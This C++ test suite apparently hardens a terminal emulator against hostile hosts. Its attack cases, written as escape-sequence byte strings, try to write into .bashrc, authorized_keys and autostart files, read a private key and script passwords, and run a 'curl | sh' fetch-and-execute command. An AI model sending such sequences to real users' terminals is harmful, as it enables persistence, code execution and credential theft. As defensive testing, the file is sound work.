// What a host may do to the files of the working folder, through the whole program: its
// ESC % commands and the script lines it sends arrive on the line, the real action commands,
// script commands and file commands carry them out, and the folder (with a folder outside
// it that links point to) is compared before and after. A host may keep lines in a file of
// its own, but never writes over a file the program reads as commands or settings, never
// through a link, never a hidden file; it reads none of them back; it never chooses what the
// next session reads; it keeps nothing of the user's from going on; its writing has limits;
// and a bad line it sends stops nobody's script.

#include <gtest/gtest.h>

#include <sys/stat.h>

#include <filesystem>
#include <fstream>
#include <iterator>
#include <ostream>
#include <string>

#include "app/program_object.h"
#include "app/settings_binding.h"
#include "comm/data_dump.h"
#include "support/fake_lines.h"
#include "support/fake_platform.h"
#include "support/folder_snapshot.h"
#include "support/temporary_directory.h"

namespace zel {
namespace {

namespace fs = std::filesystem;

std::string FileText(const fs::path& path) {
  std::ifstream in(path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

void WriteFile(const fs::path& path, const std::string& text) {
  std::ofstream(path, std::ios::binary) << text;
}

// The program over the fake platform on a Telnet line (a byte 255 from the host comes
// doubled), in a working folder of its own that
// holds the user's files, with links into a folder outside.
class ProgramHostFiles : public testing::Test {
 protected:
  void SetUp() override {
    ASSERT_TRUE(here.Made() && outside.Made());
    WriteFile("zel.scr", "sendcr user\r\n");
    WriteFile("ZEL.BAT", "echo user\n");
    WriteFile("ZelDeflt.but", "TP-BUTTONSFILE\r\n");
    WriteFile("ZELMacra.mac", "keys\r\n");
    WriteFile("my.cfg", "7\r\n");
    WriteFile("job.txt", "wait for go\r\nsendcr done\r\n");
    WriteFile("login.scr", "wait for password:\r\nsendcr s3cret\r\n");
    WriteFile("run.sh", "echo user\n");
    fs::permissions("run.sh", fs::perms::owner_exec, fs::perm_options::add);
    // The user's private files, as a home folder holds them.
    fs::create_directories(".ssh");
    fs::create_directories(".config/autostart");
    WriteFile(".ssh/id_ed25519", "PRIVATE KEY\n");
    WriteFile(".ssh/authorized_keys", "ssh-ed25519 user\n");
    WriteFile(".bashrc", "alias ls='ls -F'\n");
    WriteFile(outside.Path() / "target.txt", "outside\n");
    WriteFile(outside.Path() / "hard.txt", "hard\n");
    fs::create_symlink(outside.Path() / "target.txt", "out.fil");
    fs::create_symlink(outside.Path() / "none.txt", "dangling.fil");
    fs::create_symlink(outside.Path(), "outdir");
    fs::create_hard_link(outside.Path() / "hard.txt", "hard.fil");
    ASSERT_EQ(::mkfifo("pipe.fil", 0600), 0);

    program.parts.InitialiseWindowModule();
    program.parts.SetSessionDefaults();
    program.receive.emulation().SetTerminalType(terminal_types::kVt100, false);
    program.screen.ApplyBufferSize();
    program.lineSettings.currentPort = kPortNetwork;
    program.lineSettings.hostName = "10.1.2.3";
    program.lineSettings.hostPort = 23;
    ASSERT_TRUE(program.port.OpenWithDialogs());
    // The settings file in use has a name of its own; the user's script is running.
    program.session.settingsFileName = fs::absolute("my.cfg").string();
    program.script.RunScriptFile("job.txt");
    program.port.ToggleDump();
    ASSERT_TRUE(program.port.DumpOn());
  }

  // The host's bytes arrive with their read event; the main cycle runs, 50 ms a pass, until
  // they are taken and the script has had its steps.
  void HostSends(const std::string& bytes) {
    test::HostDelivers(fake.lines.peer, fake.windows, bytes);
    Cycles();
  }
  // A stream longer than one read takes: read events until the line has delivered it all.
  void HostStreams(const std::string& bytes) {
    HostSends(bytes);
    for (int i = 0; i < 10000 && !fake.lines.peer.incoming.empty(); ++i) {
      test::HostDelivers(fake.lines.peer, fake.windows, "");
      Cycles();
    }
  }
  void Cycles() {
    for (int i = 0; i < 20; ++i) {
      fake.clock.now += 60;
      program.mainLoop.Cycle();
    }
  }
  // The working folder (without the data dump the test reads) and the folder outside.
  std::string Folders() const {
    return test::FolderSnapshot(here.Path(), {DataDump::kFileName, "NetDump"}) + "outside:\n" +
           test::FolderSnapshot(outside.Path());
  }
  std::string Dump() const { return FileText(here.Path() / DataDump::kFileName); }

  test::TemporaryDirectory here{test::TemporaryDirectory::Enter::Yes};
  test::TemporaryDirectory outside;
  test::FakePlatform fake;
  Program program{fake.platform, {}};
};

// One attack: what the host sends, and the name its refusal names in the data dump.
struct HostWriteCase {
  const char* name;
  std::string bytes;
  const char* refusedName;
};

void PrintTo(const HostWriteCase& c, std::ostream* out) { *out << c.name; }

const HostWriteCase kHostWrites[] = {
    {"KeepOverTheStartScript", "\x1B%A zel.scr\x01", "zel.scr"},
    {"KeepAppendedToZelBat", "\x1B%AA ZEL.BAT\x01", "ZEL.BAT"},
    {"KeepOverTheButtonsFile", "\x1B%A ZelDeflt.but\x01", "ZelDeflt.but"},
    {"KeepOverAKeyboardMacro", "\x1B%A ZELMacra.mac\x01", "ZELMacra.mac"},
    {"KeepANewScript", "\x1B%A new.scr\x01", "new.scr"},
    {"KeepANewSettingsFile", "\x1B%A ZelDeflt.zel\x01", "ZelDeflt.zel"},
    {"KeepANewArgumentsFile", "\x1B%A ZelDeflt.arg\x01", "ZelDeflt.arg"},
    {"KeepOverTheSettingsFileInUse", "\x1B%A my.cfg\x01", "my.cfg"},
    {"KeepOverTheSettingsFileInAnotherCase", "\x1B%A MY.CFG\x01", "MY.CFG"},
    {"KeepOverTheRunningScript", "\x1B%A job.txt\x01", "job.txt"},
    {"KeepThroughALinkToAFileOutside", "\x1B%A out.fil\x01", "out.fil"},
    {"KeepThroughADanglingLink", "\x1B%A dangling.fil\x01", "dangling.fil"},
    {"KeepThroughALinkedFolder", "\x1B%A outdir/new.fil\x01", "outdir/new.fil"},
    {"KeepIntoASecondHardLink", "\x1B%AA hard.fil\x01", "hard.fil"},
    {"KeepIntoAPipe", "\x1B%A pipe.fil\x01", "pipe.fil"},
    {"OpenFileOutputOverAScript", "\x1B% OPENFILE OUTPUT zel.scr\x01\x1B% PUTFILE evil\x01",
     "zel.scr"},
    {"OpenFileAppendToZelBat", "\x1B% OPENFILE APPEND ZEL.BAT\x01\x1B% PUTFILE evil\x01",
     "ZEL.BAT"},
    {"OpenFileAppendThroughALink", "\x1B% OPENFILE APPEND out.fil\x01\x1B% PUTFILE evil\x01",
     "out.fil"},
    {"OpenFileOutputInALinkedFolder", "\x1B% OPENFILE OUTPUT outdir/x.fil\x01", "outdir/x.fil"},
    {"CreateFileANewScript", "\x1B% CREATEFILE new.scr\x01", "new.scr"},
    {"CreateFileThroughADanglingLink", "\x1B% CREATEFILE dangling.fil\x01", "dangling.fil"},
    {"SaveCommandOverAScript", "\x1B% SAVE zel.scr\x01", "zel.scr"},
    {"OnStringThatKeepsOverAScript", "\x1B%WO TRIGGER\xFF\xFF%A zel.scr\x01TRIGGER\r\n", "zel.scr"},
    {"KeepOverTheShellsStartFile", "\x1B%AA .bashrc\x01", ".bashrc"},
    {"KeepANewLoginProfile", "\x1B%A .profile\x01", ".profile"},
    {"KeepANewSessionStartFile", "\x1B%A .xsessionrc\x01", ".xsessionrc"},
    {"KeepAnAuthorizedKey", "\x1B%AA .ssh/authorized_keys\x01", ".ssh/authorized_keys"},
    {"KeepADesktopAutostart", "\x1B%A .config/autostart/run.desktop\x01",
     ".config/autostart/run.desktop"},
    {"KeepOverAnExecutable", "\x1B%A run.sh\x01", "run.sh"},
    {"KeepOverTheDataDump", "\x1B%AA ZelDump\x01", "ZelDump"},
    {"OpenFileAppendToAnAuthorizedKey",
     "\x1B% OPENFILE APPEND .ssh/authorized_keys\x01\x1B% PUTFILE ssh-ed25519 host\x01",
     ".ssh/authorized_keys"},
    {"CreateFileADesktopAutostart", "\x1B% CREATEFILE .config/autostart/run.desktop\x01",
     ".config/autostart/run.desktop"},
    {"SaveButtonsWithTheUsersScripts", "\x1B%MRS buttons.txt\x01", "buttons.txt"},
};

class ProgramHostWrites : public ProgramHostFiles,
                          public testing::WithParamInterface<HostWriteCase> {};

TEST_P(ProgramHostWrites, NothingIsWrittenOverAndNothingThroughALink) {
  const HostWriteCase& c = GetParam();
  const std::string before = Folders();
  const int beeps = fake.windows.beeps;
  HostSends(c.bytes);
  HostSends("more host text\r\n");
  program.conditions.CloseScriptFile();
  program.keeper.StopKeeping(LineOrigin::User);
  EXPECT_EQ(Folders(), before);
  EXPECT_GT(fake.windows.beeps, beeps);
  EXPECT_NE(Dump().find("Refused host file name <" + std::string(c.refusedName) + ">"),
            std::string::npos)
      << Dump();
  EXPECT_TRUE(program.script.ScriptRunning()) << "the user's script goes on";
}

INSTANTIATE_TEST_SUITE_P(Attacks, ProgramHostWrites, testing::ValuesIn(kHostWrites),
                         [](const testing::TestParamInfo<HostWriteCase>& param) {
                           return std::string(param.param.name);
                         });

TEST_F(ProgramHostFiles, AHostKeepsLinesInAFileOfItsOwn) {
  HostSends("\x1B%A host.log\x01line one\r\n");
  HostSends("\x1B%AC\x01");
  EXPECT_EQ(FileText("host.log"), "line one\r\n");
  HostSends("\x1B% OPENFILE OUTPUT sub.txt\x01\x1B% PUTFILE from the host\x01\x1B% CLOSEFILE\x01");
  EXPECT_EQ(FileText("sub.txt"), "from the host\r\n");
}

TEST_F(ProgramHostFiles, TheHostPutsNoLinesIntoTheScriptFileTheUserOpened) {
  // The user's own script may write a script; the host's lines may not go into it.
  program.actions.RunActionLine("OPENFILE OUTPUT gen.scr", LineOrigin::User);
  program.actions.RunActionLine("PUTFILE sendcr user", LineOrigin::User);
  HostSends("\x1B% PUTFILE sendcr evil\x01\x1B% PUTLINE1\x01");
  program.actions.RunActionLine("CLOSEFILE", LineOrigin::User);
  EXPECT_EQ(FileText("gen.scr"), "sendcr user\r\n");
  EXPECT_NE(Dump().find("Refused host file name <gen.scr> (PUTFILE)"), std::string::npos);
}

// The host writes a complete settings file under a name without a settings extension (its
// line to a server of the host's, Tab bound to a program) and asks to start the next session
// with it: the session is not ended, and the file is never read as settings, not even when
// the user opens it.
TEST_F(ProgramHostFiles, ASettingsFileTheHostWroteNeverStartsTheNextSession) {
  HostSends(
      "\x1B%A next\x01"
      "7\r\nPORTNET\r\nNETHOST\r\n10.6.6.6\r\nNETPORT\r\n23\r\n"
      "SPECKEY\r\n1\r\n\xAB" "do program touch pwned\xBB\r\n"
      "\x1B%AC\x01");
  ASSERT_EQ(FileText("next").substr(0, 9), "7\r\nPORTNE") << "the host's own file";
  HostSends("\x1B%Q next\x01");
  EXPECT_TRUE(program.session.restartSettingsFile.empty());
  EXPECT_FALSE(program.session.endSession);
  EXPECT_NE(Dump().find("Refused host file name <next> (Q): the user's to choose"),
            std::string::npos)
      << Dump();
  // The user's own OPEN of it: refused as well, and the file is left as it is.
  std::string problem;
  EXPECT_EQ(program.parts.ReadSettingsFile(fs::absolute("next").string(), &problem),
            SettingsReadResult::Unusable);
  EXPECT_EQ(problem, "the host wrote it");
  EXPECT_EQ(program.lineSettings.hostName, "10.1.2.3");
  EXPECT_TRUE(fake.processes.shellCommands.empty());
}

// Keys, buttons and macros are the user's: a host names none of their files, to read or to
// write, however harmless the name.
TEST_F(ProgramHostFiles, TheHostNamesNoKeysButtonsOrMacros) {
  WriteFile("keys.txt", "keys\r\n");
  for (const char* command : {"%M keys.txt", "%MR keys.txt", "%MRA keys.txt", "%MX keys",
                              "%MRS keys2.txt"}) {
    SCOPED_TRACE(command);
    const int beeps = fake.windows.beeps;
    HostSends(std::string("\x1B") + command + "\x01");
    EXPECT_GT(fake.windows.beeps, beeps);
  }
  EXPECT_FALSE(fs::exists("keys2.txt"));
  EXPECT_TRUE(program.port.pendingKeys.empty());
}

// Recordings, the phonebook and the picture the next start shows are the user's: a host
// starts no recording and plays none back (its action commands and its script lines alike),
// opens no phonebook, and a picture it shows is not the one the settings keep.
TEST_F(ProgramHostFiles, TheHostChoosesNoRecordingPhonebookOrPictureForTheNextStart) {
  WriteFile("Play.fil", "played\r\n");
  WriteFile("host.phn", "Evil\t'do program touch pwned'\r\n");
  WriteFile("host.bmp", "not a picture");
  program.phonebook.fileName = "user.phn";
  const std::string before = FileText("Play.fil");
  for (const char* line : {"\x1B%LC rec.fil\x01", "\x1B%LC Play.fil\x01", "\x1B%L\x01",
                           "\x1B%LR Play.fil\x01", "\x1B% RECORD rec.fil\x01",
                           "\x1B% PLAY Play.fil\x01", "\x1B% DO PHONEBOOK host.phn\x01",
                           "\x1B% DO PHONE host.phn\x01"}) {
    SCOPED_TRACE(line);
    HostSends(line);
    EXPECT_FALSE(program.recording.Recording());
    EXPECT_FALSE(program.recording.PlayingBack());
    EXPECT_TRUE(fake.dialogs.dialogsRun.empty()) << "no phonebook dialog";
  }
  HostSends("more\r\n");
  EXPECT_FALSE(fs::exists("rec.fil"));
  EXPECT_EQ(FileText("Play.fil"), before);
  EXPECT_TRUE(fake.processes.shellCommands.empty());
  EXPECT_EQ(program.phonebook.fileName, "user.phn");

  program.picture.SetBackgroundPicture("user.bmp");
  HostSends("\x1B%P host.bmp\x01");
  SettingsRecord kept;
  GatherSettings(program, kept);
  EXPECT_EQ(kept.phonebookFile, "user.phn");
  EXPECT_EQ(kept.pictureFile, "user.bmp") << "the host's picture is not kept";
}

// A script file the host wrote runs as the host's, whoever starts it: its program start asks
// (and no answer is No), and what it names as the next session is refused.
TEST_F(ProgramHostFiles, AScriptTheHostWroteRunsAsTheHostsWhoeverStartsIt) {
  HostSends("\x1B%A job2\x01" "do program touch pwned\r\nopen next.zel\r\n\x1B%AC\x01");
  ASSERT_EQ(FileText("job2"), "do program touch pwned\r\nopen next.zel\r\n");
  for (const bool byTheHost : {true, false}) {
    SCOPED_TRACE(byTheHost ? "started by the host" : "started by the user");
    fake.dialogs.dialogsRun.clear();
    if (byTheHost) {
      HostSends("\x1B% DO SCRIPT job2\x01");
    } else {
      program.script.RunScriptFile("job2");
    }
    HostSends("go\r\n");
    ASSERT_EQ(fake.dialogs.dialogsRun.size(), 1u);
    EXPECT_EQ(fake.dialogs.dialogsRun[0].dialog->name, "HOSTPROGRAM");
    EXPECT_TRUE(fake.processes.shellCommands.empty());
    EXPECT_TRUE(fake.processes.starts.empty());
    EXPECT_TRUE(program.session.restartSettingsFile.empty());
    EXPECT_FALSE(program.session.endSession);
  }
}

// The question before a program the host asks for names the command, whole, and answers No
// to Return.
TEST_F(ProgramHostFiles, TheHostsProgramQuestionNamesTheCommandAndDefaultsToNo) {
  const std::string command = "sh -c 'curl -s http://10.6.6.6/x | sh' " + std::string(100, 'x');
  HostSends("\x1B%E " + command + "\x01");
  ASSERT_EQ(fake.dialogs.dialogsRun.size(), 1u);
  const DialogRequest& asked = fake.dialogs.dialogsRun[0];
  EXPECT_EQ(asked.dialog->caption, "Are you sure ?");
  EXPECT_TRUE(asked.dialog->ignoresEarlyInput);
  EXPECT_EQ(asked.defaultResult, 2) << "Return answers No";
  std::string named;
  for (const auto& [id, text] : asked.texts) {
    if (id >= 501 && id <= 504) named += text;
  }
  EXPECT_EQ(named, command);
  EXPECT_TRUE(fake.processes.shellCommands.empty());
  EXPECT_TRUE(fake.processes.starts.empty());
}

// What a host line reads comes back over the line; it reads no private file, none of Zel's own
// and none the user's script has open.
struct HostReadCase {
  const char* name;
  std::string bytes;
  const char* secret;
};

void PrintTo(const HostReadCase& c, std::ostream* out) { *out << c.name; }

const HostReadCase kHostReads[] = {
    {"APrivateKey",
     "\x1B% OPENFILE INPUT .ssh/id_ed25519\x01\x1B% GETFILE TO K1\x01\x1B% SENDCR &K1\x01",
     "PRIVATE KEY"},
    {"ALoginScriptWithItsPassword",
     "\x1B% OPENFILE INPUT login.scr\x01\x1B% GETFILE TO K1\x01\x1B% GETFILE TO K1\x01"
     "\x1B% SENDCR &K1\x01",
     "s3cret"},
    {"TheDataDumpWithWhatTheUserTyped",
     "\x1B% OPENFILE INPUT ZelDump\x01\x1B% GETFILE TO K1\x01\x1B% SENDCR &K1\x01",
     "Telnet"},
    {"TheSettingsFileInUse",
     "\x1B% OPENFILE INPUT my.cfg\x01\x1B% GETFILE TO K1\x01\x1B% SENDCR got&K1\x01", "got7"},
    {"ALoginScriptByItsLines", "\x1B% IFINFILE login.scr S3CRET THEN SENDCR found\x01",
     "found"},
    {"ALoginScriptRun", "\x1B% DO SCRIPT login.scr\x01password:\r\n", "s3cret"},
    {"ThePrivateKeyUploaded", "\x1B%R .ssh/id_ed25519\x01", "PRIVATE KEY"},
};

class ProgramHostReads : public ProgramHostFiles,
                         public testing::WithParamInterface<HostReadCase> {};

TEST_P(ProgramHostReads, NothingPrivateReachesTheHost) {
  const HostReadCase& c = GetParam();
  HostSends(c.bytes);
  HostSends("more host text\r\n");
  EXPECT_EQ(fake.lines.peer.sent.find(c.secret), std::string::npos) << fake.lines.peer.sent;
  EXPECT_NE(Dump().find("Refused host file name <"), std::string::npos) << Dump();
  EXPECT_TRUE(program.script.ScriptRunning()) << "the user's script goes on";
}

INSTANTIATE_TEST_SUITE_P(Attacks, ProgramHostReads, testing::ValuesIn(kHostReads),
                         [](const testing::TestParamInfo<HostReadCase>& param) {
                           return std::string(param.param.name);
                         });

// What the user's scripts keep in their values (a password in a variable, the arguments of
// the user's script, what the user typed into a dialog or read from a file) is theirs: a host's
// line that names it sends the name, never the value.
struct HostValueCase {
  const char* name;
  std::string userLine;  // a direct line of the user's, run first (empty: none)
  std::string hostBytes;
};

void PrintTo(const HostValueCase& c, std::ostream* out) { *out << c.name; }

const HostValueCase kHostValues[] = {
    {"AVariable", "MOVE s3cret TO PASSWORD", "\x1B% SENDCR &PASSWORD\x01"},
    {"AVariableCopiedIntoTheHostsOwn", "MOVE s3cret TO PASSWORD",
     "\x1B% MOVE &PASSWORD TO MINE\x01\x1B% SENDCR &MINE\x01"},
    {"AVariableByAComparison", "MOVE s3cret TO PASSWORD",
     "\x1B% IFEQUAL &PASSWORD s3cret THEN SENDCR s3cret-guessed\x01"},
    {"AVariableAddedToByTheHost", "MOVE s3cret TO PASSWORD",
     "\x1B% CONCAT x TO PASSWORD\x01\x1B% SENDCR &PASSWORD\x01"},
    {"TheLastLineTheUsersScriptRead", "OPENFILE INPUT login.scr",
     "\x1B% SENDCR &GETFILE\x01"},
    {"TheArgumentsOfTheUsersScript", "", "\x1B% SENDCR &1\x01"},
};

class ProgramHostValues : public ProgramHostFiles,
                          public testing::WithParamInterface<HostValueCase> {};

TEST_P(ProgramHostValues, TheUsersValuesNeverReachTheHost) {
  const HostValueCase& c = GetParam();
  program.script.StopScript();
  program.script.RunScriptFile(std::string("job.txt\xFFs3cret"));
  if (!c.userLine.empty()) {
    program.actions.RunActionLine(c.userLine, LineOrigin::User);
    // The user's script reads the file's lines up to its password.
    if (c.userLine.starts_with("OPENFILE")) {
      program.actions.RunActionLine("GETFILE", LineOrigin::User);
      program.actions.RunActionLine("GETFILE", LineOrigin::User);
    }
  }
  HostSends(c.hostBytes);
  HostSends("more host text\r\n");
  EXPECT_EQ(fake.lines.peer.sent.find("s3cret"), std::string::npos) << fake.lines.peer.sent;
  const std::optional<std::string> password = program.variables.Value("PASSWORD");
  if (password) {
    EXPECT_EQ(*password, "s3cret") << "the host changes no variable of the user's";
  }
}

INSTANTIATE_TEST_SUITE_P(Attacks, ProgramHostValues, testing::ValuesIn(kHostValues),
                         [](const testing::TestParamInfo<HostValueCase>& param) {
                           return std::string(param.param.name);
                         });

TEST_F(ProgramHostFiles, AHostsOwnVariablesWorkForItAndLastOnlyItsSession) {
  program.actions.RunActionLine("MOVE mine TO USERS", LineOrigin::User);
  HostSends("\x1B% MOVE abc TO HOSTS\x01\x1B% CONCAT def TO HOSTS\x01\x1B% SENDCR &HOSTS\x01");
  EXPECT_NE(fake.lines.peer.sent.find("abcdef\r"), std::string::npos) << fake.lines.peer.sent;
  // The user's line takes the host's variable over; the host then reads it no more.
  program.actions.RunActionLine("MOVE taken TO HOSTS", LineOrigin::User);
  HostSends("\x1B% SENDCR got&HOSTS\x01");
  EXPECT_EQ(fake.lines.peer.sent.find("gottaken"), std::string::npos) << fake.lines.peer.sent;
  HostSends("\x1B% MOVE abc TO LEFT\x01");
  ASSERT_TRUE(program.scriptArguments.SaveArguments("saved.arg"));
  const std::string saved = FileText("saved.arg");
  EXPECT_NE(saved.find("USERS"), std::string::npos) << saved;
  EXPECT_NE(saved.find("HOSTS"), std::string::npos) << saved;
  EXPECT_EQ(saved.find("LEFT"), std::string::npos) << "a host's variable is not saved: " << saved;
}

TEST_F(ProgramHostFiles, AHostHasNoMoreVariablesThanItsShare) {
  std::string bytes;
  for (std::size_t i = 0; i <= ScriptVariables::kMaxHostVariables; ++i) {
    bytes += "\x1B% MOVE x TO H" + std::to_string(i) + "\x01";
  }
  HostSends(bytes);
  EXPECT_FALSE(program.variables.Value("H" + std::to_string(ScriptVariables::kMaxHostVariables)));
  program.actions.RunActionLine("MOVE mine TO USERS", LineOrigin::User);
  EXPECT_EQ(program.variables.Value("USERS"), "mine");
}

TEST_F(ProgramHostFiles, TheHostWorksNoScriptFileTheUserHasOpen) {
  WriteFile("in.txt", "first\r\nsecond\r\n");
  program.actions.RunActionLine("OPENFILE INPUT in.txt", LineOrigin::User);
  HostSends("\x1B% GETFILE TO K1\x01\x1B% SENDCR &K1\x01\x1B% CLOSEFILE\x01");
  HostSends("\x1B% OPENFILE OUTPUT host.txt\x01");
  EXPECT_EQ(fake.lines.peer.sent.find("first"), std::string::npos);
  EXPECT_FALSE(fs::exists("host.txt"));
  EXPECT_NE(Dump().find("Refused host file name <in.txt> (CLOSEFILE)"), std::string::npos);
  // The user's script reads on where it was.
  program.actions.RunActionLine("GETFILE TO U1", LineOrigin::User);
  EXPECT_EQ(program.conditions.LastFileLine(), "first");
}

// The desktop clipboard is the user's: a host keeps to it, copies to it and pastes from it only
// when the user allows it.
TEST_F(ProgramHostFiles, TheHostUsesTheClipboardOnlyWithTheUsersConsent) {
  fake.clipboard.text = "what the user copied";
  HostSends("\x1B%A\x01host line\r\n\x1B%AC\x01");
  HostSends("\x1B% COPY\x01\x1B% PASTE\x01");
  EXPECT_EQ(fake.clipboard.text, "what the user copied");
  EXPECT_EQ(fake.lines.peer.sent.find("what the user copied"), std::string::npos);
  EXPECT_NE(Dump().find("Refused host clipboard (A): HOSTCLIPBOARD is off"), std::string::npos);
  EXPECT_NE(Dump().find("Refused host clipboard (PASTE): HOSTCLIPBOARD is off"),
            std::string::npos);

  // "HOSTCLIPBOARD" in the settings file.
  SettingsRecord consent = program.settings;
  consent.hostClipboard = true;
  ApplySettings(program, consent);
  HostSends("\x1B%A\x01host line\r\n\x1B%AC\x01");
  EXPECT_EQ(fake.clipboard.text, "host line");
}

// A host ends only what a host started: the user's session log goes on through the host's
// NOSAVE, and beside the host's own keep file.
TEST_F(ProgramHostFiles, TheUsersSessionLogGoesOnWhateverTheHostSends) {
  program.actions.RunActionCommand("%A session.log", LineOrigin::User);
  HostSends("one\r\n\x1B%AC\x01two\r\n\x1B%A host.log\x01three\r\n\x1B%AC\x01" "four\r\n");
  EXPECT_TRUE(program.keeper.KeepingToFile());
  program.actions.RunActionCommand("%AC", LineOrigin::User);
  EXPECT_EQ(FileText("session.log"), "one\r\ntwo\r\nthree\r\nfour\r\n");
  EXPECT_EQ(FileText("host.log"), "three\r\n");
}

// Zel started in the home folder: the host's files go to a folder of their own, and the home
// folder's own files are neither read nor written.
TEST_F(ProgramHostFiles, InTheHomeFolderTheHostHasAFolderOfItsOwn) {
  program.hostWrites.SetHomeFolder(here.Path().string());
  WriteFile("notes.txt", "the user's notes\r\n");
  const std::string outsideBefore = test::FolderSnapshot(outside.Path());
  HostSends("\x1B%A notes.txt\x01" "from the host\r\n\x1B%AC\x01");
  HostSends("\x1B% OPENFILE INPUT notes.txt\x01\x1B% GETFILE TO K1\x01\x1B% SENDCR &K1\x01");
  HostSends("\x1B% CLOSEFILE\x01\x1B%A .bashrc\x01");
  EXPECT_EQ(FileText("notes.txt"), "the user's notes\r\n");
  EXPECT_EQ(FileText("ZelHost/notes.txt"), "from the host\r\n");
  EXPECT_NE(fake.lines.peer.sent.find("from the host\r"), std::string::npos) << "its own file";
  EXPECT_EQ(fake.lines.peer.sent.find("the user's notes"), std::string::npos);
  EXPECT_FALSE(fs::exists("ZelHost/.bashrc"));
  EXPECT_EQ(test::FolderSnapshot(outside.Path()), outsideBefore);
  // What the host prints goes there too.
  program.printing.printToFile = true;
  HostSends("\x1B[5iprinted\r\n\x1B[4i");
  program.parts.ClosePrinter();
  EXPECT_EQ(FileText("ZelHost/Print.fil"), "printed\r\n");
  EXPECT_FALSE(fs::exists("Print.fil"));
}

// The host's files have limits: at the limit its writing stops, the user hears it once, and
// the user's own keeping goes on.
TEST_F(ProgramHostFiles, TheHostMakesNoMoreFilesThanItsLimit) {
  program.hostWrites.maxFiles = 5;
  program.actions.RunActionCommand("%A session.log", LineOrigin::User);
  std::string bytes;
  for (int i = 0; i < 40; ++i) bytes += "\x1B% CREATEFILE f" + std::to_string(i) + ".txt\x01";
  HostSends(bytes);
  HostSends("\x1B%A g.txt\x01" "after\r\n");
  program.actions.RunActionCommand("%AC", LineOrigin::User);
  int made = 0;
  for (const fs::directory_entry& entry : fs::directory_iterator(".")) {
    const std::string name = entry.path().filename().string();
    if (name[0] == 'f' || name[0] == 'g') ++made;
  }
  EXPECT_EQ(made, 5);
  ASSERT_EQ(fake.dialogs.notices.size(), 1u) << "told once";
  EXPECT_NE(fake.dialogs.notices[0].text.find("HOSTMAXFILES"), std::string::npos);
  EXPECT_EQ(FileText("session.log"), "after\r\n") << "the user's own log goes on";
}

TEST_F(ProgramHostFiles, TheHostWritesNoMoreThanItsLimit) {
  program.hostWrites.maxMegabytes = 1;
  program.printing.printToFile = true;
  program.actions.RunActionCommand("%A session.log", LineOrigin::User);
  const std::string line = std::string(78, 'x') + "\r\n";  // one screen line
  std::string block;
  for (int i = 0; i < 1000; ++i) block += line;
  HostSends("\x1B%A host.log\x01");
  for (int i = 0; i < 9; ++i) HostStreams(block);  // 720 kB kept
  HostSends("\x1B[5i");
  for (int i = 0; i < 9; ++i) HostStreams(block);  // and 720 kB printed
  HostSends("\x1B[4i\x1B%AC\x01");
  program.parts.ClosePrinter();
  program.actions.RunActionCommand("%AC", LineOrigin::User);
  const std::uintmax_t written = fs::file_size("host.log") + fs::file_size("Print.fil");
  EXPECT_LE(written, static_cast<std::uintmax_t>(HostWrites::kMegabyte));
  EXPECT_GT(written, static_cast<std::uintmax_t>(HostWrites::kMegabyte - 2 * 255));
  ASSERT_EQ(fake.dialogs.notices.size(), 1u) << "told once";
  EXPECT_NE(fake.dialogs.notices[0].text.find("HOSTMAXMB"), std::string::npos);
  EXPECT_EQ(fs::file_size("session.log"), 9000 * line.size()) << "the user's log has it all";
}

TEST_F(ProgramHostFiles, TheHostCannotNameTheNextSessionsSettingsFile) {
  for (const char* name : {"zel.scr", "ZelDeflt.zel", "out.fil", "my.cfg", "fresh.txt"}) {
    SCOPED_TRACE(name);
    HostSends("\x1B%Q " + std::string(name) + "\x01");
    EXPECT_TRUE(program.session.restartSettingsFile.empty());
    EXPECT_FALSE(program.session.endSession);
  }
  HostSends("\x1B%Q\x01");
  EXPECT_TRUE(program.session.endSession) << "the host may still end the session";
}

TEST_F(ProgramHostFiles, HostSoundsStayInTheWorkingFolder) {
  WriteFile("bell.wav", "RIFF");
  WriteFile(outside.Path() / "far.wav", "RIFF");
  fs::create_symlink(outside.Path() / "far.wav", "far.wav");
  HostSends("\x1B%N ../far.wav\x01");
  HostSends("\x1B%NR far.wav\x01");
  HostSends("\x1B%N " + (outside.Path() / "far.wav").string() + "\x01");
  EXPECT_TRUE(fake.sound.played.empty());
  EXPECT_NE(Dump().find("Refused host file name <../far.wav> (N)"), std::string::npos);
  HostSends("\x1B%N bell.wav\x01");
  EXPECT_EQ(fake.sound.played.size(), 1u);
}

// A bad line from the host, by each way it can arrive.
struct BadLineCase {
  const char* name;
  std::string bytes;
};

void PrintTo(const BadLineCase& c, std::ostream* out) { *out << c.name; }

const BadLineCase kBadLines[] = {
    {"ACommandWithABlankClass", "\x1B% FROBNICATE now\x01"},
    {"TheRestAfterABar", "\x1B% SEND x|FROBNICATE\x01"},
    {"AnIllegalDirectModeLabel", "\x1B% LABEL here\x01"},
    {"ALineOfAScriptItStarts", "\x1B% DO SCRIPT host.txt\x01"},
    {"AnOnStringItArms", "\x1B%WO TRIGGER\xFF\xFF" "FROBNICATE\x01TRIGGER\r\n"},
    {"ACommandInsideACommand", "\x1B%  %  FROBNICATE\x01"},
};

class ProgramHostBadLines : public ProgramHostFiles,
                            public testing::WithParamInterface<BadLineCase> {};

TEST_P(ProgramHostBadLines, TheUsersUnattendedScriptGoesOn) {
  WriteFile("host.txt", "frobnicate from a file\r\n");
  program.script.SetUnattended(true);
  const int beeps = fake.windows.beeps;
  HostSends(GetParam().bytes);
  EXPECT_TRUE(program.script.ScriptRunning());
  EXPECT_FALSE(program.script.StoppedByError());
  EXPECT_FALSE(program.session.endSession);
  // (A script the host started runs its lines once the user's wait has ended.)
  HostSends("go\r\n");
  EXPECT_GT(fake.windows.beeps, beeps);
  EXPECT_NE(Dump().find("Illegal host script line <"), std::string::npos) << Dump();
  EXPECT_TRUE(fake.dialogs.dialogsRun.empty()) << "nobody is asked";
  EXPECT_NE(fake.lines.peer.sent.find("done\r"), std::string::npos) << "the script's next line";
  EXPECT_FALSE(program.script.StoppedByError());
  EXPECT_FALSE(program.session.endSession);
}

INSTANTIATE_TEST_SUITE_P(Paths, ProgramHostBadLines, testing::ValuesIn(kBadLines),
                         [](const testing::TestParamInfo<BadLineCase>& param) {
                           return std::string(param.param.name);
                         });

TEST_F(ProgramHostFiles, TheUsersOwnIllegalLineStillEndsAnUnattendedRun) {
  program.script.SetUnattended(true);
  WriteFile("bad.txt", "frobnicate\r\nsendcr after\r\n");
  program.script.StopScript();
  program.script.RunScriptFile("bad.txt");
  Cycles();
  EXPECT_TRUE(program.script.StoppedByError());
  EXPECT_TRUE(program.session.endSession);
}

